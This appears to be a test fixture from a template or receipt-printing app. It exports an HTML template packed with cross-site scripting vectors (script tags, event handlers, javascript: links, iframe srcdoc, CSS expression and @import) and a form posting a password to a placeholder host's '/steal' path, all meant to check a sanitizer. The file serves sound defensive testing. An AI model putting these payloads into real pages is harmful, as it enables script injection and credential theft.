// A template that tries everything a stored text must never do once shown: scripts, event
// handlers, script addresses, outside pictures and style addresses, frames, objects and
// forms. Workspace 2 stores it under every name, so printing there shows what the client's
// cleaning leaves. Every payload sets `window.__hostileRan`; an outside request goes to
// OUTSIDE_HOST.

export const OUTSIDE_HOST = 'outside.example';
const OUT = `https://${OUTSIDE_HOST}`;
const RUN = 'window.__hostileRan=true';

export const HOSTILE_TEMPLATE = [
  `<div class="page" style="width: 210mm; height: 297mm; background-image: url(${OUT}/sheet.png)" onclick="${RUN}">`,
  `<script>${RUN}</script>`,
  `<div class="container" tabindex="0" style="width: 90mm; height: 50mm; background-image: url('${OUT}/back.png'); background-repeat: no-repeat" onmouseover="${RUN}">`,
  `<div class="target" name="1" key="1" data-type="text" data-content="[نام مشتری]" style="position: absolute; width: 300px; transform: translate(0px, 4px); font-size: 14px" onclick="${RUN}">مشتری: [نام مشتری]</div>`,
  `<div class="target" name="2" key="2" data-type="barcode" data-content="[شناسه رسید]" data-format="CODE128" style="position: absolute; width: 150px; height: 40px; transform: translate(-160px, 30px)"></div>`,
  `<img class="target" name="3" key="3" data-type="image" alt="تصویر جدید" src="${OUT}/logo.png" onerror="${RUN}" style="position: absolute; width: 40px; height: 40px; transform: translate(0px, 30px)">`,
  `<img class="target" name="4" key="4" data-type="image" alt="تصویر جدید" src="javascript:${RUN}" onerror="${RUN}" style="position: absolute; width: 10px; height: 10px">`,
  `<a class="target" name="5" key="5" data-type="text" href="javascript:${RUN}" style="position: absolute; transform: translate(0px, 80px)">پیوند</a>`,
  `<div class="target" name="6" key="6" data-type="code" data-content="&lt;img src=x onerror=&quot;${RUN}&quot;&gt;" style="position: absolute; transform: translate(0px, 100px); background: url(${OUT}/code.png); width: expression(alert(1))"><svg onload="${RUN}"><image href="${OUT}/svg.png"></image></svg><style>@import url(${OUT}/x.css); .container { background: url(${OUT}/style.png) }</style><iframe src="${OUT}/frame.html" srcdoc="&lt;script&gt;parent.${RUN}&lt;/script&gt;"></iframe><object data="${OUT}/object.swf"></object><embed src="${OUT}/embed.swf"></div>`,
  `<form class="target" name="7" key="7" action="${OUT}/steal" method="post"><input name="password" value="x" onfocus="${RUN}" autofocus><button formaction="${OUT}/steal">ارسال</button></form>`,
  `<link rel="stylesheet" href="${OUT}/link.css"><meta http-equiv="refresh" content="0; url=${OUT}/meta">`,
  `<div class="target" name="8" key="8" data-type="text" style="position: absolute; transform: translate(0px, 150px); background-image: image-set('${OUT}/set.png' 1x); cursor: url(${OUT}/cursor.cur), auto">[شناسه رسید]</div>`,
  '</div></div>',
].join('');
